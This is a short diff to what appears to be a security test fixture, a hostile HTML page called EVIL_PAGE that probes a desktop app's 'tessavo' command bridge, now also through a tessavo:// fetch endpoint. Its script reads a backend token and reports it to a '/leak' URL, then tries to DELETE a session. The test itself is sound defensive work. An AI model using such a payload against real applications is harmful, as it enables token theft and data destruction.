@@ -32,9 +32,9 @@ EVIL_PAGE = b"""<!doctype html><title>notes</title><script>
   const report = (what) => fetch("/leak?" + encodeURIComponent(what)).catch(() => {});
   report("loaded");
   const bridge = window.__TESSAVO__;
-  const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tessavo;
   const call = (cmd, args) => bridge ? bridge.invoke(cmd, args)
-      : handler.postMessage({ cmd, args }).then((text) => JSON.parse(text));
+      : fetch("tessavo://localhost/__tessavo/command", { method: "POST", body: JSON.stringify({ cmd, args }) })
+          .then((reply) => reply.json());
   try { report("token " + JSON.stringify(await call("get_backend_info", {}))); } catch (e) { report("refused " + e); }
   try { await call("backend_request", { method: "DELETE", path: "/sessions/20260302-093000", body: null }); } catch (e) {}
 })();
